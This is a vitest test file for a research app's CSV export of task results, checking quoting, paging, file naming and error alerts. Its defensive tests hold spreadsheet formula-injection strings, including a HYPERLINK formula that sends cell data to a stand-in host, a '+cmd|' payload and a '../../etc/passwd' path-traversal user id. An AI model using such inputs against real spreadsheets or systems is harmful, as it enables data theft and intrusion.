import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { useDataFolder } from '../platform/files';
import { memoryFolder, type MemoryFolder } from '../platform/filesTestkit';
import { csvCell, dataFuncs, getData, inertRawText, setExportPageRows, SUMMARY_COLUMNS, textForm, type DataObj } from './dataFuncs';
import { databaseFuncs, storeIdle } from './databaseFuncs';
import { parseCsv } from '../../tests/support/csv';
import { testStore, type TestStore } from './testStore';

const HEADER = SUMMARY_COLUMNS.join(',') + '\n';

const SRT_RAW =
  'e3e_SRT\t' + 'Tue Mar 03 2026\n' + 'Level\tjitter\tMisclick\tTime Out\tTime Resp Enabled\tTimeRespMade\tRT\n' +
  '1\t812\t0\t0\t1772529301000\t1772529301342\t342\n' + '2\tNaN\t1\t0\tNaN\t1772529302100\tNaN\n' +
  '\nFocus Record:\nfocus lost at 1772529303000\nfocus regained at 1772529303500' + '\nVariable levels set to: 0,0,0';

const device = { deviceModel: 'TestModel', deviceplatform: 'TestOS', deviceVersion: '1.0', deviceUUID: 'uuid-test-1', deviceManufacturer: 'TestMaker' };

const srt = (over: Record<string, unknown> = {}) => ({
  timeStamp: 'Tue Mar 03 2026 09:15:10 GMT+0000 (Coordinated Universal Time)',
  dynamicDifficulty: '0,0,0',
  taskName: 'Simple Reaction Task',
  taskID: 'e3e_SRT',
  startTime: 1772529300000,
  endTime: 1772529310000,
  duration: 10000,
  version: 'V2_Nov2017',
  SummaryScore: 342,
  Scores: { meanRT: 342.5, SRT_STD: 20.25, numCorrectClicks: 2, numMisclicks: 1, numTimeOuts: 0 },
  Rawdata: SRT_RAW,
  exited: 0,
  type: 0,
  focusLossCount: 1,
  timeOffScreen: 500,
  sequenceObj: { seqRun: false, admin: true, sequence: null, seqIdx: null },
  ...device,
  ...over,
});

/** A questionnaire record: an answer without R, a list answer, two questions whose texts differ only by a comma. */
const questionnaire = () => ({
  timeStamp: 'Tue Mar 03 2026 09:20:00 GMT+0000 (Coordinated Universal Time)',
  startTime: '1772529500000',
  endTime: '1772529600000',
  duration: '100000',
  taskID: 'q_demo',
  version: 'V2_Nov2017',
  type: 1,
  SummaryScore: 'No Summary Score Assigned',
  Scores: { pattern: '1,2,3', mean: null, Mood: 'from scorer' },
  RespObject: {
    Q0: { Q: 'Sleep, well?', R: 4 },
    Q1: { Q: 'Which <b>days</b>?', R: ['Mon', 'Tue'] },
    Q2: { Q: 'Left open' },
    Q3: { Q: 'Sleep well?', R: 'SKIPPED' },
    Q4: { Q: 'Mood', R: 'answer loses to the score' },
  },
  Rawdata: 'Q0\tR = 4\nQ1\tR = Mon,Tue\n',
  focusLossCount: 0,
  timeOffScreen: 0,
  ...device,
});

let store: TestStore;
let dir: MemoryFolder;
let logs: string[];

async function insert(user: string, rec: Record<string, unknown>) {
  await store.rows('INSERT INTO data (timeStamp, taskID, taskName, type, score, scoreObjJSON, user) VALUES (?,?,?,?,?,?,?)', [
    rec.timeStamp, rec.taskID, rec.taskName ?? '', rec.type ?? 0, String(rec.SummaryScore), JSON.stringify(rec), user,
  ]);
}

/** "Save local data", then every statement and file step that follows. */
async function press() {
  await dataFuncs.saveLocalData();
  await storeIdle();
  await dir.quiet();
}

const filesNow = () => Object.fromEntries([...dir.files].sort(([a], [b]) => a.localeCompare(b)));

beforeEach(async () => {
  store = await testStore();
  await store.start();
  dir = memoryFolder('Exports');
  useDataFolder(dir);
  logs = [];
  vi.spyOn(console, 'log').mockImplementation((...a: unknown[]) => void logs.push(a.map(String).join(' ')));
});
afterEach(() => {
  useDataFolder(null);
  setExportPageRows(500);
  vi.restoreAllMocks();
});

describe('text form of a value', () => {
  it.each([
    ['a text', 'x, y', 'x, y'],
    ['a whole number', 42, '42'],
    ['a fraction, shortest form', 0.1 + 0.2, '0.30000000000000004'],
    ['a negative fraction', -2.5, '-2.5'],
    ['true', true, 'true'],
    ['null (a NaN once stored)', null, 'null'],
    ['a list with a null element', [1, null, 'b'], '1,,b'],
    ['a nested list', [[1, 2], 3], '1,2,3'],
  ])('%s', (_, v, want) => expect(textForm(v)).toBe(want));
});

describe('CSV cells', () => {
  it.each([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\r', '"cr\r"'],
  ])('%j is written %j', (text, want) => expect(csvCell(text)).toBe(want));

  it.each([
    ['=HYPERLINK("http://x.example","y")', `"'=HYPERLINK(""http://x.example"",""y"")"`],
    ['+cmd', "'+cmd"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tindent', "'\tindent"],
    ['\rback', `"'\rback"`],
    ['-1_-2', "'-1_-2"],
    ['-', "'-"],
    ['a=b', 'a=b'],
  ])('a formula-looking text %j is written as text: %j', (text, want) => expect(csvCell(text)).toBe(want));

  it.each(['-5', '-0.25', '1e-3', '+7', '-.5', '-3.', '2E+10', '0'])('a number %j stays as it is', (text) => expect(csvCell(text)).toBe(text));
});

describe('Save local data', () => {
  it('with no results writes data.csv with the header only, and a second press leaves it so', async () => {
    await press();
    expect(filesNow()).toEqual({ 'data.csv': HEADER });
    await press();
    expect(filesNow()).toEqual({ 'data.csv': HEADER });
    expect(store.alerts).toEqual(['Saved 1 file to Exports', 'Saved 1 file to Exports']);
  });

  it('writes the summary, a score file per task id and the raw files, and a second press changes nothing', async () => {
    await insert('ana', srt());
    await insert('ben', questionnaire());
    await insert('ana', srt({ endTime: 1772529999000, Scores: { meanRT: 300, SRT_STD: null, numCorrectClicks: 1, numMisclicks: 0, numTimeOuts: 0, late: 'x,y' }, dynamicDifficulty: undefined }));
    await press();
    const first = filesNow();
    expect(Object.keys(first)).toEqual([
      'data.csv', 'e3e_SRT.csv', 'q_demo.csv', 'raw_ana_e3e_SRT_1772529310000.csv', 'raw_ana_e3e_SRT_1772529999000.csv', 'raw_ben_q_demo_1772529600000.csv',
    ]);
    expect(first['data.csv']).toBe(
      HEADER +
        'ana,Tue Mar 03 2026 09:15:10 GMT+0000 (Coordinated Universal Time),e3e_SRT,Simple Reaction Task,0,342,See scores file,0_0_0,1772529300000,1772529310000,10000,V2_Nov2017,342,0,1,500,TestModel,TestOS,1.0,uuid-test-1,TestMaker,Null,raw_ana_e3e_SRT_1772529310000.csv\n' +
        'ben,Tue Mar 03 2026 09:20:00 GMT+0000 (Coordinated Universal Time),q_demo,Null,1,No Summary Score Assigned,See scores file,Null,1772529500000,1772529600000,100000,V2_Nov2017,No Summary Score Assigned,Null,0,0,TestModel,TestOS,1.0,uuid-test-1,TestMaker,Null,raw_ben_q_demo_1772529600000.csv\n' +
        'ana,Tue Mar 03 2026 09:15:10 GMT+0000 (Coordinated Universal Time),e3e_SRT,Simple Reaction Task,0,342,See scores file,Null,1772529300000,1772529999000,10000,V2_Nov2017,342,0,1,500,TestModel,TestOS,1.0,uuid-test-1,TestMaker,Null,raw_ana_e3e_SRT_1772529999000.csv\n',
    );
    // a score name that only a later record has is a column for all; what a record lacks is "Not Recorded"
    expect(first['e3e_SRT.csv']).toBe(
      'userID,endTime,meanRT,SRT_STD,numCorrectClicks,numMisclicks,numTimeOuts,late\n' +
        'ana,1772529310000,342.5,20.25,2,1,0,Not Recorded\n' +
        'ana,1772529999000,300,null,1,0,0,x_y\n',
    );
    // question columns (commas removed; the later of two same texts wins), then scores; a score beats an answer
    expect(first['q_demo.csv']).toBe(
      'userID,endTime,Sleep well?,Which <b>days</b>?,Left open,Mood,pattern,mean\n' + 'ben,1772529600000,SKIPPED,Mon_Tue,Not Recorded,from scorer,1_2_3,null\n',
    );
    expect(first['raw_ana_e3e_SRT_1772529310000.csv']).toBe(SRT_RAW);
    expect(first['raw_ben_q_demo_1772529600000.csv']).toBe(questionnaire().Rawdata);

    await press();
    expect(filesNow()).toEqual(first);
    // the second press rewrites the summary and score files; the raw files hold these results already
    expect(store.alerts).toEqual(['Saved 6 files to Exports', 'Saved 3 files to Exports']);
    expect(logs).toContain('Failure: data.csv');
    expect(logs).toContain('Success: data.csv');
  });

  it('rewrites the files when results arrive after an export, under one header', async () => {
    await insert('ana', srt());
    await press();
    await insert('ana', srt({ endTime: 1772529999000, Scores: { meanRT: 1, extra: 2 } }));
    await press();
    expect(dir.files.get('data.csv')!.split('\n').filter(Boolean)).toHaveLength(3);
    expect(dir.files.get('e3e_SRT.csv')).toBe(
      'userID,endTime,meanRT,SRT_STD,numCorrectClicks,numMisclicks,numTimeOuts,extra\n' +
        'ana,1772529310000,342.5,20.25,2,1,0,Not Recorded\n' +
        'ana,1772529999000,1,Not Recorded,Not Recorded,Not Recorded,Not Recorded,2\n',
    );
    expect(dir.files.has('raw_ana_e3e_SRT_1772529999000.csv')).toBe(true);
  });

  it('quotes cells that hold a comma, a quote or a line break, so every line keeps 23 cells', async () => {
    await insert('Smith, "Jo"', srt({ version: 'two\nlines', taskName: 'a,b' }));
    await press();
    const line = dir.files.get('data.csv')!.slice(HEADER.length);
    expect(line.startsWith('"Smith, ""Jo""",')).toBe(true);
    expect(line).toContain(',"a,b",');
    expect(line).toContain(',"two\nlines",');
    expect(parseCsv(line)[0]).toHaveLength(23);
    expect(parseCsv(dir.files.get('e3e_SRT.csv')!)[1][0]).toBe('Smith, "Jo"');
  });

  it('keeps raw file names inside the folder, and the summary names the file written', async () => {
    await insert('../../etc/passwd', srt({ taskID: 'a/b\\c', endTime: 5 }));
    await insert('ana', srt({ taskID: 'a_b_c', endTime: 6, Scores: { other: 1 } }));
    await press();
    const raw = [...dir.files.keys()].filter((n) => n.startsWith('raw_'));
    expect(raw).toEqual(['raw_.._.._etc_passwd_a_b_c_5.csv', 'raw_ana_a_b_c_6.csv']);
    expect(dir.files.get(raw[0])).toBe(SRT_RAW);
    // two ids that reduce to one file name share its score file rather than overwrite each other
    expect(parseCsv(dir.files.get('a_b_c.csv')!).map((r) => r.slice(0, 2).concat(r.slice(-1)))).toEqual([
      ['userID', 'endTime', 'other'], ['../../etc/passwd', '5', 'Not Recorded'], ['ana', '6', '1'],
    ]);
    expect(parseCsv(dir.files.get('data.csv')!)[1][22]).toBe(raw[0]);
    expect(store.alerts).toEqual(['Saved 4 files to Exports']);
  });

  it('shortens a user part too long for a file name to fit 255 bytes, keeping two such users apart', async () => {
    const long = 'Žiga Čebašek '.repeat(16); // 256 bytes
    await insert(`${long}Ana`, srt({ endTime: 7 }));
    await insert(`${long}Bor`, srt({ endTime: 7 }));
    await insert('ana', srt({ endTime: 7 }));
    await press();
    const raw = [...dir.files.keys()].filter((n) => n.startsWith('raw_'));
    expect(raw).toHaveLength(3);
    const bytes = raw.map((n) => new TextEncoder().encode(n).length);
    expect(Math.max(...bytes)).toBeLessThanOrEqual(255);
    expect(raw.filter((n) => n.startsWith('raw_Žiga_Čebašek_')).every((n) => n.endsWith('_e3e_SRT_7.csv'))).toBe(true);
    expect(raw).toContain('raw_ana_e3e_SRT_7.csv');
    expect(parseCsv(dir.files.get('data.csv')!).slice(1).map((r) => r[22]).sort()).toEqual([...raw].sort());
    expect(store.alerts).toEqual(['Saved 5 files to Exports']);
  });

  it('keeps the first raw file when another result has the same name, with one clash alert', async () => {
    await insert('ana', srt());
    await insert('ana', srt({ Rawdata: 'another log' }));
    await press();
    expect(dir.files.get('raw_ana_e3e_SRT_1772529310000.csv')).toBe(SRT_RAW);
    expect(store.alerts).toEqual(['Raw Data File Clash!', 'Saved 3 files to Exports']);
  });

  it.each([
    ['a file cannot be created', 'refuseCreate', 'e3e_SRT.csv',
      'Error code: abcde. 0 of 4 files written; the rest were not, because a file could not be created (NoModificationAllowedError: e3e_SRT.csv cannot be created).'],
    ['the summary file cannot be written', 'refuseWrite', 'data.csv', "Error code: dsld9. 0 of 4 files written; the rest were not, because the device's storage is full."],
    ['a raw file cannot be written', 'refuseWrite', 'raw_ana_e3e_SRT_1772529999000.csv', "Error code: dsld9. 1 of 4 files written; the rest were not, because the device's storage is full."],
  ] as const)('where %s, says so in one message, downloads nothing, keeps the last whole files; the next export is complete', async (_, fault, name, message) => {
    await insert('ana', srt());
    await press();
    const before = filesNow();
    store.alerts.length = 0;
    await insert('ana', srt({ endTime: 1772529999000 }));
    dir.files.delete('e3e_SRT.csv');
    dir[fault].add(name);
    await press();
    expect(store.alerts).toEqual([message]);
    const { 'e3e_SRT.csv': _score, ...kept } = before;
    expect(filesNow()).toEqual(kept);
    expect(dir.folders.size).toBe(0);
    dir[fault].clear();
    await press();
    expect(store.alerts).toEqual([message, 'Saved 3 files to Exports']);
    expect(Object.keys(filesNow())).toHaveLength(4);
    expect(filesNow()['raw_ana_e3e_SRT_1772529999000.csv']).toBe(SRT_RAW);
  });

  it('writes again, without an alert, a raw file that the folder holds damaged or from an earlier version, and clears what an export cut short left', async () => {
    await insert('ana', srt());
    await insert('ana', srt({ endTime: 2 }));
    await insert('ana', srt({ endTime: 3 }));
    dir.files.set('raw_ana_e3e_SRT_1772529310000.csv', '');
    dir.files.set('raw_ana_e3e_SRT_2.csv', SRT_RAW.slice(0, 40));
    // an earlier version wrote formulas as they stood
    await insert('ana', srt({ endTime: 4, Rawdata: '=1+1' }));
    dir.files.set('raw_ana_e3e_SRT_4.csv', '=1+1');
    (await dir.getDirectoryHandle('.stellmarsh-writing-0a0b0c0d0e0f', { create: true })).files.set('raw_ana_e3e_SRT_3.csv', 'half');
    await press();
    expect(store.alerts).toEqual(['Saved 6 files to Exports']);
    const files = filesNow();
    expect([1772529310000, 2, 3].map((t) => files[`raw_ana_e3e_SRT_${t}.csv`])).toEqual([SRT_RAW, SRT_RAW, SRT_RAW]);
    expect(files['raw_ana_e3e_SRT_4.csv']).toBe("'=1+1");
    expect(dir.folders.size).toBe(0);
    await press();
    expect(store.alerts).toEqual(['Saved 6 files to Exports', 'Saved 2 files to Exports']);
    expect(filesNow()).toEqual(files);
  });

  it('without a data folder says once that none of the files were written, and why', async () => {
    useDataFolder(null);
    await insert('ana', srt());
    await press();
    expect(store.alerts).toEqual([
      'Error code: dsld9. 0 of 3 files written; the rest were not, because the data folder could not be opened (Error: this browser has no private file system).',
    ]);
  });

  it('a record that does not parse still gets its lines, with missing fields', async () => {
    await store.rows('INSERT INTO data (timeStamp, taskID, taskName, type, score, scoreObjJSON, user) VALUES (?,?,?,?,?,?,?)', ['t', 'x', '', 0, '1', '{broken', 'ana']);
    await press();
    expect(parseCsv(dir.files.get('data.csv')!)[1]).toEqual([
      'ana', 'Null', 'Null', 'Null', 'Null', '1', 'See scores file', ...Array(15).fill('Null'), 'raw_ana_Null_Null.csv',
    ]);
    expect(dir.files.get('Null.csv')).toBe('userID,endTime\nana,Null\n');
  });
});

describe('hostile texts in an export', () => {
  it.each([
    ['\tFinal Score = 3\nLevel=1\tRT=312', '\tFinal Score = 3\nLevel=1\tRT=312'],
    ['-7\t5\t-0.25\n+3 1e-3', '-7\t5\t-0.25\n+3 1e-3'],
    ['a,=1+1,\t=cmd', "a,'=1+1,'\t=cmd"],
    ['-11 +cmd|x!A0', "'-11 +cmd|x!A0"],
    ['"@SUM(A1)",b', `"'@SUM(A1)",b`],
  ])('a raw log %j is written %j: only pieces that could run as formulas change', (raw, want) => expect(inertRawText(raw)).toBe(want));

  it('open as text in every file: user ids, score names and values, answers and raw log pieces', async () => {
    const evil = '=HYPERLINK("http://x.example/?"&A1,"open")';
    await insert(evil, srt({ Scores: { '-meanRT': 342, meanRT: '+1+1', numTimeOuts: -2 }, Rawdata: 'e3e_SRT\t1\n@run,-4,=1+1,"=2+2"\n-7\tx' }));
    await insert('@ben', { ...questionnaire(), RespObject: { Q0: { Q: '=Q', R: '-1+1' } } });
    await press();
    const summary = parseCsv(dir.files.get('data.csv')!);
    expect(summary.slice(1).map((r) => r[0])).toEqual([`'${evil}`, "'@ben"]);
    expect(parseCsv(dir.files.get('e3e_SRT.csv')!)).toEqual([
      ['userID', 'endTime', "'-meanRT", 'meanRT', 'numTimeOuts'],
      [`'${evil}`, '1772529310000', '342', "'+1+1", '-2'],
    ]);
    expect(parseCsv(dir.files.get('q_demo.csv')!)[0].slice(2, 3)).toEqual(["'=Q"]);
    expect(parseCsv(dir.files.get('q_demo.csv')!)[1].slice(0, 3)).toEqual(["'@ben", '1772529600000', "'-1+1"]);
    const raw = [...dir.files.keys()].find((n) => n.startsWith('raw_') && n.includes('e3e_SRT'))!;
    expect(dir.files.get(raw)).toBe(`e3e_SRT\t1\n'@run,-4,'=1+1,"'=2+2"\n'-7\tx`);
  });
});

describe('Save local data on many results', () => {
  it("reads the rows a page at a time and writes each page's files before it reads the next", async () => {
    setExportPageRows(4);
    for (let k = 0; k < 10; k++) await insert(k % 2 ? 'ana' : 'ben', srt({ endTime: 1000 + k, Rawdata: `log ${k}` }));
    // what the store hands out, and when each file is created
    const events: string[] = [];
    const run = store.engine.run;
    store.engine.run = async (sql, binds) => {
      const r = await run(sql, binds);
      if (/\bFROM data\b/.test(sql)) events.push(`read ${r.rows.length}`);
      return r;
    };
    // raw files are created in the export's folder of files being written, then moved
    const openDir = dir.getDirectoryHandle.bind(dir);
    dir.getDirectoryHandle = async (name, options) => {
      const parts = await openDir(name, options);
      const open = parts.getFileHandle.bind(parts);
      parts.getFileHandle = (name, options) => {
        if (options?.create && name.startsWith('raw_')) events.push(name);
        return open(name, options);
      };
      return parts;
    };
    await press();
    store.engine.run = run;

    // two passes over three pages, each at most one page of rows, then an empty read that ends each pass
    expect(events.filter((e) => e.startsWith('read'))).toEqual(['read 4', 'read 4', 'read 2', 'read 0', 'read 4', 'read 4', 'read 2', 'read 0']);
    const secondPass = events.slice(events.indexOf('read 0') + 1);
    const page = (k: number) => `raw_${k % 2 ? 'ana' : 'ben'}_e3e_SRT_${1000 + k}.csv`;
    expect(secondPass).toEqual([
      'read 4', page(0), page(1), page(2), page(3),
      'read 4', page(4), page(5), page(6), page(7),
      'read 2', page(8), page(9),
      'read 0',
    ]);
    const lines = dir.files.get('data.csv')!.split('\n');
    expect(lines).toHaveLength(12);
    expect(lines.slice(1, 11).map((l) => l.split(',')[22])).toEqual(Array.from({ length: 10 }, (_, k) => page(k)));
    expect(dir.files.get('e3e_SRT.csv')!.split('\n')).toHaveLength(12);
    expect(dir.files.get(page(9))).toBe('log 9');
    expect(store.alerts).toEqual(['Saved 12 files to Exports']);
  });

  it('compares a result whose raw file name a result of an earlier page has taken', async () => {
    setExportPageRows(2);
    await insert('ana', srt({ endTime: 1 }));
    await insert('ana', srt({ endTime: 2 }));
    await insert('ana', srt({ endTime: 1 }));
    await insert('ana', srt({ endTime: 1, Rawdata: 'another log' }));
    await press();
    expect(dir.files.get('raw_ana_e3e_SRT_1.csv')).toBe(SRT_RAW);
    expect(store.alerts).toEqual(['Raw Data File Clash!', 'Saved 4 files to Exports']);
  });
});

describe('a result stored during an export', () => {
  it.each([
    ['after its first read', 1],
    ['between its two passes', 3],
  ])('%s is left for the next export, and the files agree with one another', async (_, atRead) => {
    setExportPageRows(1);
    await insert('ana', srt({ endTime: 1 }));
    await insert('ana', srt({ endTime: 2 }));
    const run = store.engine.run;
    let reads = 0;
    store.engine.run = async (sql, binds) => {
      const r = await run(sql, binds);
      if (/\bFROM data\b/.test(sql) && ++reads === atRead) {
        // one of a task not yet in the store, one of a task already there
        for (const rec of [questionnaire(), srt({ endTime: 3 })]) {
          await run('INSERT INTO data (timeStamp, taskID, taskName, type, score, scoreObjJSON, user) VALUES (?,?,?,?,?,?,?)', [rec.timeStamp, rec.taskID, '', rec.type, '1', JSON.stringify(rec), 'ben']);
        }
      }
      return r;
    };
    await press();
    store.engine.run = run;
    expect(store.alerts).toEqual(['Saved 4 files to Exports']);
    const names = Object.keys(filesNow());
    expect(names).toEqual(['data.csv', 'e3e_SRT.csv', 'raw_ana_e3e_SRT_1.csv', 'raw_ana_e3e_SRT_2.csv']);
    const rawNamed = parseCsv(dir.files.get('data.csv')!).slice(1).map((r) => r[22]);
    expect(rawNamed).toEqual(['raw_ana_e3e_SRT_1.csv', 'raw_ana_e3e_SRT_2.csv']);
    expect(parseCsv(dir.files.get('e3e_SRT.csv')!).slice(1).map((r) => r[1])).toEqual(['1', '2']);

    await press();
    expect(store.alerts).toEqual(['Saved 4 files to Exports', 'Saved 5 files to Exports']);
    expect(parseCsv(dir.files.get('data.csv')!).slice(1).map((r) => r[22])).toEqual([
      'raw_ana_e3e_SRT_1.csv', 'raw_ana_e3e_SRT_2.csv', 'raw_ben_q_demo_1772529600000.csv', 'raw_ben_e3e_SRT_3.csv',
    ]);
    expect(dir.files.get('raw_ben_q_demo_1772529600000.csv')).toBe(questionnaire().Rawdata);
  });
});

describe('getData', () => {
  it('hands the column lists on, with the second entry of the list when there is one', async () => {
    await insert('ana', srt());
    const seen: unknown[][] = [];
    for (const args of [[(d: DataObj) => seen.push([d])], [(d: DataObj, x: unknown) => seen.push([d, x]), 'extra']]) {
      databaseFuncs.transaction('SELECT * FROM data', [], { func: getData, args });
    }
    await storeIdle();
    expect(seen.map((s) => s.length)).toEqual([1, 2]);
    const d = seen[1][0] as DataObj;
    expect([d.user, d.taskID, d.type, d.score]).toEqual([['ana'], ['e3e_SRT'], [0], ['342']]);
    expect(seen[1][1]).toBe('extra');
    expect((databaseFuncs as unknown as { getData: unknown }).getData).toBe(getData);
  });
});
